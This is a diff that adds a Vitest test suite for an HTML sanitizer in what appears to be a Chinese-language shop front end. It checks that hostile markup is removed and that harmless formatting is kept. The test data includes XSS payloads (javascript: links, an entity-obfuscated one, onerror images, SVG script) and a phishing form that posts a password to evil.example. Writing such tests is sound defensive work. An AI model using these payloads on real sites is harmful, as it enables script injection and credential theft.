@@ -1,0 +1,96 @@
+import { describe, expect, it } from 'vitest';
+import { sanitizeHtml } from './sanitize';
+
+const dom = (html: string) => {
+  const box = document.createElement('div');
+  box.innerHTML = sanitizeHtml(html);
+  return box;
+};
+
+describe('hostile HTML', () => {
+  it.each([
+    ['a style element', '<style>.van-tabbar{display:none}</style><p>正文</p>', 'style'],
+    [
+      'a fixed overlay',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入登录密码</div>',
+      '[style*="position"], [style*="z-index"], [style*="inset"]',
+    ],
+    [
+      'a form to an outside host',
+      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password"><button>登录</button></form>',
+      'form, input, button, [action]',
+    ],
+    ['a javascript: link', '<a href="javascript:alert(1)">看</a>', '[href]'],
+    ['an entity-hidden javascript: link', '<a href="jav&#x09;ascript:alert(1)">看</a>', '[href]'],
+    ['an onerror image', '<img src="x" onerror="window.__hit=1">', '[onerror]'],
+    ['a data: image', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', '[src]'],
+    [
+      'an SVG with a script',
+      '<svg><script>window.__hit=1</script><circle r="9"/></svg>',
+      'svg, script, circle',
+    ],
+    [
+      'a nested template',
+      '<template><template><img src=x onerror=alert(1)></template></template>',
+      'template, img',
+    ],
+    ['a frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
+    ['a script', '<script>window.__hit=2</script>', 'script'],
+    ['a kit class that brings positioning', '<div class="van-overlay" id="app">x</div>', '[class], [id]'],
+    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">', 'link'],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
+    [
+      'a background image in a style',
+      '<p style="background:url(https://evil.example/t.png)">x</p>',
+      '[style*="url"]',
+    ],
+    ['a huge size in a style', '<p style="width:5000px;height:5000px;font-size:900px">x</p>', '[style]'],
+  ])('drops %s', (_, html, selector) => {
+    const box = dom(html);
+    expect(box.querySelector(selector)).toBeNull();
+    expect(box.innerHTML).not.toMatch(/javascript:|onerror|<script|\.van-tabbar|evil\.example/i);
+    expect((window as { __hit?: number }).__hit).toBeUndefined();
+  });
+
+  it('leaves no style sheet text behind as text', () => {
+    expect(dom('<style>.x{color:red}</style>').textContent).toBe('');
+  });
+});
+
+describe('the formatting it keeps', () => {
+  it('keeps text tags, images, http(s) and relative links and sizes of images', () => {
+    const box = dom(
+      '<h3>标题</h3><p><b>实木</b><em>桌面</em><u>下</u></p><ul><li>一</li></ul>' +
+        '<img src="/upload/a.jpg" width="300" alt="图"><img src="https://cdn.example.com/b.png">' +
+        '<a href="https://shop.example.com/x">链接</a>',
+    );
+    expect(box.querySelector('h3')!.textContent).toBe('标题');
+    expect(box.querySelectorAll('b, em, u, li')).toHaveLength(4);
+    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([
+      '/upload/a.jpg',
+      'https://cdn.example.com/b.png',
+    ]);
+    expect(box.querySelector('img')!.getAttribute('width')).toBe('300');
+    const a = box.querySelector('a')!;
+    expect(a.getAttribute('href')).toBe('https://shop.example.com/x');
+    expect(a.getAttribute('target')).toBe('_blank');
+    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
+  });
+
+  it('keeps the text properties of an inline style and drops the rest', () => {
+    const p = dom(
+      '<p style="text-align:center;color:#e4393c;font-size:16px;font-weight:bold;position:absolute;top:0;z-index:9;display:none">x</p>',
+    ).querySelector('p')!;
+    expect(p.style.textAlign).toBe('center');
+    expect(p.style.fontSize).toBe('16px');
+    expect(p.style.fontWeight).toBe('bold');
+    expect(p.style.color).not.toBe('');
+    for (const gone of ['position', 'top', 'z-index', 'display'])
+      expect(p.style.getPropertyValue(gone)).toBe('');
+  });
+
+  it('gives an empty text for no HTML', () => {
+    expect(sanitizeHtml(undefined)).toBe('');
+    expect(sanitizeHtml('')).toBe('');
+  });
+});
